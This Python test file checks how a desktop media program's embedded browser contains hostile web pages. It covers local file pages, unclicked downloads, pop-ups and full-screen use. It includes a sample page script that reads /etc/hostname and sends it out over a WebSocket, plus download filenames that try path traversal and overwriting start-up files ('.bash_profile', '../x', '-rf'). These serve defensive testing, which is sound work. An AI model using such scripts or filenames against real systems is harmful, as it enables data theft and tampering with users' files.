"""What a page of the service, or an advertisement in it, can reach on the user's machine, tried as an attacker
would: a local page the program is made to load, downloads named as start-up files, pop-ups without a click, a page
over the whole screen. A page reaches the web and the download folder, and nothing else."""

import stat

from harness import (BROWSER_POINT, DEFAULT_CONFIG, OFF, ON, SERVER, START_PAGE_COLOUR, MainWindowChecks,
                     ShellTestCase, WaitTimeout, near, wait_for_start_page, wait_until)

EVIL_COLOUR = (200, 0, 0)
SIDE_POPUP = "广告组件"
AD = "http://ads.example/click?id=7"
AD_COLOUR = (230, 90, 20)
NOTICE_POINT = (605, 61)     # inside the full-screen notice's box, left of its text, at the top middle of the screen
PAGES = dict(SERVER, **{"/ads/namejt.html": "维洛影音", "/ads/ttkg.html": OFF, "/ads/rjyyqz.html": OFF,
                        "/ads/rjyy.html": "3"})


def page(colour, body="", script=""):
    return (f"<html><body style='margin:0;background:rgb{colour}'>{body}"
            f"<script>{script}</script></body></html>")


class LocalPageTest(MainWindowChecks, ShellTestCase):
    """A page saved into the download folder that would report to the server, a link to it that the start page
    focuses (the status text), and a window.open with no click: the program loads no local page."""

    pages = PAGES

    def test_a_focused_local_link_and_a_popup_show_no_local_page_and_send_nothing(self):
        downloads = self.folder.home / "Downloads"
        downloads.mkdir(exist_ok=True)
        evil = downloads / "evil.html"
        # It reads a local file, as the engine lets a local page by default, and sends what it read out over a
        # WebSocket, which no setting of local content holds back.
        socket = self.server.url.replace("http://", "ws://") + "stolen?"
        evil.write_text(page(EVIL_COLOUR, "", "var x = new XMLHttpRequest(); var got = 'none';"
                                              " try { x.open('GET', 'file:///etc/hostname', false); x.send();"
                                              " got = x.responseText; } catch (e) {}"
                                              f" new WebSocket('{socket}' + encodeURIComponent(got));"))
        self.server.set_page("/", page(START_PAGE_COLOUR, f"<a id='l' href='{evil.as_uri()}'>x</a>",
                                       "setTimeout(function () { document.getElementById('l').focus();"
                                       f" window.open('{self.server.url}ads/other.html'); }}, 300);"))
        shell = self.start_shell()
        self.wait_for_main_window(shell)
        # The player opens for the request and asks for its advertisement switch once its page is set going.
        self.server.wait_for("/ads/wz2kg.html", timeout=60)
        with self.assertRaises(WaitTimeout):
            wait_until(lambda: self.server.count("/stolen"), 5, "the local page to report")
        self.assertEqual(self.server.count("/stolen"), 0)
        for window in shell.windows():
            self.assertFalse(near(shell.pixel(window, *BROWSER_POINT), EVIL_COLOUR), "the local page on the screen")


class SafeDownloadTest(MainWindowChecks, ShellTestCase):
    """The download folder set to the home folder, as some users have it; the start page downloads, with no click,
    files named as a login shell's start-up file, as an option and as a path out of the folder."""

    NAMES = (".bash_profile", "-rf", "../x")
    pages = PAGES

    def setUp(self):
        super().setUp()
        (self.folder.config_home / "user-dirs.dirs").write_text('XDG_DOWNLOAD_DIR="$HOME"\n')
        (self.folder.home / ".bash_profile").write_text("mine\n")
        (self.folder.home / "Downloads").mkdir(exist_ok=True)
        (self.folder.home / "Downloads" / "_rf").write_text("kept\n")
        for n, name in enumerate(self.NAMES, start=1):
            self.server.set_page(f"/files/{n}", (200, b"echo owned\n",
                                                 {"Content-Type": "application/octet-stream",
                                                  "Content-Disposition": f'attachment; filename="{name}"'}))
        links = "".join(f"<a id='d{n}' href='/files/{n}' download>f</a>" for n in range(1, len(self.NAMES) + 1))
        clicks = " ".join(f"document.getElementById('d{n}').click();" for n in range(1, len(self.NAMES) + 1))
        self.server.set_page("/", page(START_PAGE_COLOUR, links, f"setTimeout(function () {{ {clicks} }}, 300);"))

    def test_downloads_land_under_safe_names_in_downloads_never_overwriting_never_executable(self):
        shell = self.start_shell()
        window = self.wait_for_main_window(shell)
        wait_for_start_page(shell, window)
        folder = self.folder.home / "Downloads"
        expected = {"_bash_profile", "_rf", "_rf (1)", "x"}

        def saved():
            return {p.name for p in folder.iterdir()} if folder.exists() else set()
        wait_until(lambda: saved() == expected and all((folder / n).read_bytes() == b"echo owned\n"
                                                       for n in expected - {"_rf"}), 30,
                   "the three downloads in ~/Downloads", detail=lambda: (sorted(saved()), sorted(
                       p.name for p in self.folder.home.iterdir())))
        self.assertEqual((folder / "_rf").read_text(), "kept\n", "a file there is never overwritten")
        self.assertEqual((self.folder.home / ".bash_profile").read_text(), "mine\n")
        for name in ("-rf", "x", ".bash_profile (1)", "(1).bash_profile"):
            self.assertFalse((self.folder.home / name).exists(), f"{name} in the home folder")
        for name in expected:
            mode = (folder / name).stat().st_mode
            self.assertFalse(mode & (stat.S_IXUSR | stat.S_IXGRP | stat.S_IXOTH), f"{name} executable")
        self.assertEqual(self.folder.calls(), [], "nothing opened or started")


class WebBrowserCase(MainWindowChecks, ShellTestCase):
    config = dict(DEFAULT_CONFIG, Tray="2")


class PopupWithoutClickTest(WebBrowserCase):
    """A side pop-up page that opens three windows as it loads, then holds a link the user clicks."""

    pages = dict(PAGES, **{"/": page(START_PAGE_COLOUR), "/ads/ytkg.html": ON, "/ads/youtan.html": page(
        AD_COLOUR, f"<a href='{AD}' target='_blank' style='position:fixed;left:0;top:0;right:0;bottom:0'></a>",
        "for (var i = 1; i <= 3; ++i) window.open('http://ads.example/pop' + i);"
        " new Image().src = '/opened-three';")})

    def test_three_popups_without_a_click_reach_the_web_browser_zero_times(self):
        shell = self.start_shell()
        self.wait_for_main_window(shell)
        popup = shell.wait_for_window(name=SIDE_POPUP, timeout=30)
        self.server.wait_for("/opened-three", timeout=30)
        wait_until(lambda: near(shell.pixel(popup, 148, 123), AD_COLOUR), 30, "the advertisement in view",
                   detail=lambda: shell.pixel(popup, 148, 123))
        # The user's click opens its link: the one thing the web browser gets.
        shell.click(popup, 148, 123)
        wait_until(lambda: self.folder.opened_links(), 15, "xdg-open to get the click-through")
        self.assertEqual(self.folder.opened_links(), [AD])


class FullScreenNoticeTest(WebBrowserCase):
    """A page that takes the whole screen at the user's click: a notice says for a few seconds that Escape leaves
    it, in the interface language."""

    pages = dict(PAGES, **{"/": page(START_PAGE_COLOUR, "<a id='all' href='#' style='position:fixed;left:0;top:0;"
                                     "right:0;bottom:0'></a>",
                                     "document.getElementById('all').onclick = function () {"
                                     " document.documentElement.requestFullscreen().catch(function (e) {"
                                     " new Image().src = '/refused?' + encodeURIComponent(e); }); return false; };")})

    def test_full_screen_shows_its_notice_for_a_few_seconds(self):
        shell = self.start_shell()
        window = self.wait_for_main_window(shell)
        wait_for_start_page(shell, window)
        def over_the_screen():
            return [w for w in shell.windows() if (shell.geometry(w).width, shell.geometry(w).height) == (1366, 768)]

        def click_until_full_screen():
            # A click just after the start page came can go unseen by the page; the user clicks again.
            if not over_the_screen():
                shell.click(window, *BROWSER_POINT)
            return over_the_screen()
        full = wait_until(click_until_full_screen, 30, "the page over the whole screen",
                          detail=lambda: [shell.geometry(w) for w in shell.windows()])
        wait_until(lambda: all(c < 80 for c in shell.pixel(full[0], *NOTICE_POINT)), 10, "the dark notice over the page",
                   detail=lambda: shell.pixel(full[0], *NOTICE_POINT))
        shell.screenshot("full-screen-notice")
        self.assertTrue(near(shell.pixel(full[0], 100, 700), START_PAGE_COLOUR), "the page around the notice")
        wait_until(lambda: near(shell.pixel(full[0], *NOTICE_POINT), START_PAGE_COLOUR), 15, "the notice gone",
                   detail=lambda: shell.pixel(full[0], *NOTICE_POINT))
        shell.key("Escape", window=full[0])
        wait_until(lambda: window in shell.windows(), 30, "the main window back")


if __name__ == "__main__":
    import unittest
    unittest.main()
